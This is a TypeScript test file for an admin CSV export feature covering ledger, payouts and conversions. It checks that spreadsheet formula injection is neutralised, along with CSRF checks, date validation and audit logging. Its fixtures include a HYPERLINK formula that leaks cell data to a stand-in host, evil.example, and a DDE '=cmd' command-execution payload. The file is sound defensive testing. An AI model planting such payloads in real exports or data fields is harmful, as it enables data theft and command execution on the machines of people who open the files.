import { readFileSync, statSync } from 'node:fs';
import { join } from 'node:path';
import { expect, it } from 'vitest';
import { csvCell, csvRecords } from '../src/admin/exports.js';
import { postEntry } from '../src/ledger/ledger.js';
import { addTestOperator, cli, describeEachDialect, insertUser, operatorSession, type TestContext } from './helper.js';

const FORM = { 'content-type': 'application/x-www-form-urlencoded' };

/** Reads RFC 4180 text back into records of cells, quotes taken off. */
function parseCsv(text: string): string[][] {
  const records: string[][] = [];
  let record: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const ch = text[i]!;
    if (quoted) {
      if (ch === '"' && text[i + 1] === '"') (cell += '"'), i++;
      else if (ch === '"') quoted = false;
      else cell += ch;
    } else if (ch === '"') quoted = true;
    else if (ch === ',') record.push(cell), (cell = '');
    else if (ch === '\r' && text[i + 1] === '\n') record.push(cell), records.push(record), (record = []), (cell = ''), i++;
    else cell += ch;
  }
  expect(cell).toBe('');
  expect(record).toEqual([]);
  return records;
}

const NASTY_NAME = '=HYPERLINK("http://evil.example/?leak="&A1,"Click")';

async function seedBooks(ctx: TestContext): Promise<{ user: number }> {
  const user = await insertUser(ctx.db, { first_name: NASTY_NAME, last_name: '+1 (tab)', email: 'ada@example.org' });
  const entry = (amount: number, reference: string, created_at: string, note: string | null = null) =>
    ctx.db.kysely.transaction().execute(async (trx) => {
      await postEntry(trx, { userId: user, amount, kind: amount > 0 ? 'operator_credit' : 'operator_debit', reference, note });
      await trx.updateTable('coin_entries').set({ created_at }).where('reference', '=', reference).execute();
    });
  await entry(5000, 'a', '2026-12-31T23:59:59.999Z');
  await entry(4000, 'b', '2027-01-01T00:00:00.000Z', '@SUM(1+1)');
  await entry(-300, 'c', '2027-01-01T00:00:00.000Z', 'said "no", then\r\nyes');
  await entry(200, 'd', '2027-01-01T00:00:00.000Z', '\tindented');
  await entry(100, 'e', '2027-01-31T23:59:59.999Z', '-1');
  await entry(50, 'f', '2027-02-01T00:00:00.000Z');
  await ctx.db.kysely
    .insertInto('payouts')
    .values({ user_id: user, reward_id: 16, gift_name: '10$ Steam Gift Card USA', price: 5700, delivery: '=cmd|"/c calc"!A1', delivery_key: null, status: 'Pending', note: null, created_at: '2027-01-05T10:00:00.000Z', updated_at: '2027-01-05T10:00:00.000Z' })
    .execute();
  return { user };
}

describeEachDialect('exports of the books', (ctx) => {
  it('writes a cell that a spreadsheet would run as text, quoted, and numbers as they are', () => {
    expect(
      [NASTY_NAME, '+1', '-2', '@x', '\tx', '\rx', 'plain', 'a "quote"', 'a,b', 'line\r\nbreak', -3000, 0, null].map(csvCell),
    ).toEqual([
      `"'=HYPERLINK(""http://evil.example/?leak=""&A1,""Click"")"`,
      `"'+1"`,
      `"'-2"`,
      `"'@x"`,
      `"'\tx"`,
      `"'\rx"`,
      '"plain"',
      '"a ""quote"""',
      '"a,b"',
      '"line\r\nbreak"',
      '-3000',
      '0',
      '',
    ]);
  });

  it('streams the ledger of the period a page at a time, each entry once, both days whole', async () => {
    await seedBooks(ctx);
    const chunks: string[] = [];
    // Pages of two, over entries that share one timestamp: the page key must carry on by id.
    for await (const chunk of csvRecords(ctx.db, 'ledger', { from: '2027-01-01', to: '2027-01-31' }, 2)) chunks.push(chunk);
    expect(chunks.length).toBe(3);
    const [header, ...rows] = parseCsv(chunks.join(''));
    expect(header).toEqual(['entry_id', 'created_at', 'user_id', 'user_email', 'user_name', 'kind', 'amount_coins', 'reference', 'source_user_id', 'note']);
    expect(rows.map((r) => [r[7], r[6], r[9]])).toEqual([
      ['b', '4000', "'@SUM(1+1)"],
      ['c', '-300', 'said "no", then\r\nyes'],
      ['d', '200', "'\tindented"],
      ['e', '100', "'-1"],
    ]);
    expect(rows[0]![4]).toBe(`'${NASTY_NAME} +1 (tab)`);
  });

  it('downloads from the console behind its session and form token, and keeps who took what in the audit trail', async () => {
    const { user } = await seedBooks(ctx);
    await addTestOperator(ctx.db);
    const { cookie, csrf } = await operatorSession(ctx.app);
    const form = await ctx.app.inject({ url: '/admin/exports', headers: { cookie } });
    expect(form.statusCode).toBe(200);
    expect(form.body).toContain('<form method="post" action="/admin/exports"');
    expect(form.body).toContain(`name="_csrf" value="${csrf}"`);

    const ask = (fields: Record<string, string>, headers: Record<string, string> = { cookie }) =>
      ctx.app.inject({ method: 'POST', url: '/admin/exports', headers: { ...FORM, ...headers }, payload: new URLSearchParams(fields).toString() });
    expect((await ask({ kind: 'payouts', from: '2027-01-01', to: '2027-01-31' })).statusCode).toBe(403);
    expect((await ask({ _csrf: csrf, kind: 'payouts', from: '2027-01-01', to: '2027-01-31' }, {})).statusCode).toBe(303);

    const res = await ask({ _csrf: csrf, kind: 'payouts', from: '2027-01-01', to: '2027-01-31' });
    expect(res.statusCode).toBe(200);
    expect(res.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(res.headers['content-disposition']).toBe('attachment; filename="plumora-payouts-2027-01-01-to-2027-01-31.csv"');
    const [header, row] = parseCsv(res.body);
    expect(header![0]).toBe('payout_id');
    expect(row).toEqual([expect.any(String), '2027-01-05T10:00:00.000Z', '2027-01-05T10:00:00.000Z', 'Pending', String(user), 'ada@example.org', `'${NASTY_NAME} +1 (tab)`, '16', '10$ Steam Gift Card USA', '5700', '10.00', `'=cmd|"/c calc"!A1`, '']);

    for (const [fields, problem] of [
      [{ kind: 'ledger', from: '2027-02-30', to: '2027-03-01' }, 'From must be a day written YYYY-MM-DD'],
      [{ kind: 'ledger', from: '2027-03-01', to: '2027-02-01' }, 'From must not come after To.'],
      [{ kind: 'users', from: '2027-01-01', to: '2027-01-02' }, 'Choose the file to export.'],
    ] as const) {
      const refused = await ask({ _csrf: csrf, ...fields });
      expect(refused.statusCode).toBe(400);
      expect(refused.body).toContain(problem);
    }
    const audits = await ctx.db.kysely.selectFrom('audit_rows').select(['actor', 'action', 'subject', 'after']).where('action', 'like', 'export.%').execute();
    expect(audits).toEqual([{ actor: expect.stringContaining('ops@example.org'), action: 'export.payouts', subject: 'export:payouts', after: JSON.stringify({ from: '2027-01-01', to: '2027-01-31' }) }]);
  });

  it('writes a private file from the command line, and audits it as the command line', async () => {
    const { user } = await seedBooks(ctx);
    const file = join(ctx.dir, 'conversions.csv');
    await ctx.db.kysely
      .insertInto('conversions')
      .values({ wall: 'adgate', idempotency_key: '+cv1', user_id: user, offer_id: '9', coins: 1250, status: 'credited', created_at: '2027-01-02T00:00:00.000Z', updated_at: '2027-01-02T00:00:00.000Z' })
      .execute();
    expect(await cli(ctx, 'export', 'conversions', '--from', '2027-01-01', '--to', '2027-01-31', '--out', file)).toEqual([`Wrote 1 conversions from 2027-01-01 to 2027-01-31 to ${file}.`]);
    expect(statSync(file).mode & 0o777).toBe(0o600);
    const [header, row] = parseCsv(readFileSync(file, 'utf8'));
    expect(header).toEqual(['conversion_id', 'booked_at', 'updated_at', 'wall', 'wall_key', 'offer_id', 'user_id', 'user_email', 'user_name', 'coins', 'reported_usd', 'status']);
    expect(row!.slice(3, 12)).toEqual(['adgate', "'+cv1", '9', String(user), 'ada@example.org', `'${NASTY_NAME} +1 (tab)`, '1250', '12.50', 'credited']);
    await expect(cli(ctx, 'export', 'ledger', '--from', '2027-1-1', '--to', '2027-01-31')).rejects.toThrow('--from must be a day written YYYY-MM-DD');
    const audits = await ctx.db.kysely.selectFrom('audit_rows').select(['operator_id', 'action', 'after']).where('action', 'like', 'export.%').execute();
    expect(audits).toEqual([{ operator_id: null, action: 'export.conversions', after: JSON.stringify({ from: '2027-01-01', to: '2027-01-31' }) }]);
  });
});
